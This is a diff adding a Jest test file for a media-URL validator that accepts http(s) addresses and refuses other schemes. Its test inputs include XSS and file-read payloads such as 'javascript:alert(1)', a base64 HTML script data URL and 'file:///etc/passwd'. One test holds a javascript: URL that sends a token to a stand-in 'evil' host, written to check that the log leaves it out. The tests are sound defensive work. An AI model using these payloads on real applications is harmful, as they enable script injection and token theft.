@@ -1,0 +1,46 @@
+import { installMemoryPlatform } from '../../platform/memory_platform';
+import { setPrintSink } from '../logging/print';
+import { serverMediaUrl, serverMediaUrlOrAsset } from './server_media_url';
+
+const lines: string[] = [];
+beforeAll(() => {
+  installMemoryPlatform();
+  setPrintSink((line) => lines.push(line));
+});
+afterAll(() => setPrintSink(undefined));
+beforeEach(() => (lines.length = 0));
+
+describe('serverMediaUrl', () => {
+  it.each<[string, string, string, string | null]>([
+    ['https address', 'https://cdn.example/v.mp4?sig=1', 'https://cdn.example/v.mp4?sig=1', null],
+    ['http address with blanks, kept as given', ' http://cdn/a.jpg ', ' http://cdn/a.jpg ', null],
+    ['upper-case scheme', 'HTTPS://cdn/a.jpg', 'HTTPS://cdn/a.jpg', null],
+    ['empty', '', '', null],
+    ['blanks', '   ', '   ', null],
+    ['javascript', 'javascript:alert(1)', '', 'scheme javascript'],
+    ['javascript in mixed case with a leading blank', ' JavaScript:alert(1)', '', 'scheme javascript'],
+    ['data', 'data:text/html;base64,PHNjcmlwdD4=', '', 'scheme data'],
+    ['file', 'file:///etc/passwd', '', 'scheme file'],
+    ['blob', 'blob:https://cdn/1', '', 'scheme blob'],
+    ['relative path', 'roles/1/a.jpg', '', 'no scheme'],
+    ['https without a host', 'https:///a.jpg', '', 'no host'],
+    ['a packaged asset path', 'assets/videos/x.mp4', '', 'no scheme'],
+  ])('%s', (_name, given, kept, reason) => {
+    expect(serverMediaUrl(given, 'role.avatarUrl')).toBe(kept);
+    expect(lines).toEqual(reason === null ? [] : [`[media_url] role.avatarUrl refused: ${reason}`]);
+  });
+
+  it('never writes the refused address into the log', () => {
+    serverMediaUrl('javascript:fetch("https://evil/?t="+token)', 'f');
+    expect(lines.join('\n')).not.toContain('evil');
+  });
+});
+
+describe('serverMediaUrlOrAsset', () => {
+  it('keeps packaged asset paths and refuses what serverMediaUrl refuses', () => {
+    expect(serverMediaUrlOrAsset('assets/videos/default_home_video_deziza.mp4', 'v')).toBe('assets/videos/default_home_video_deziza.mp4');
+    expect(serverMediaUrlOrAsset('https://cdn/v.mp4', 'v')).toBe('https://cdn/v.mp4');
+    expect(serverMediaUrlOrAsset('javascript:alert(1)', 'v')).toBe('');
+    expect(lines).toEqual(['[media_url] v refused: scheme javascript']);
+  });
+});
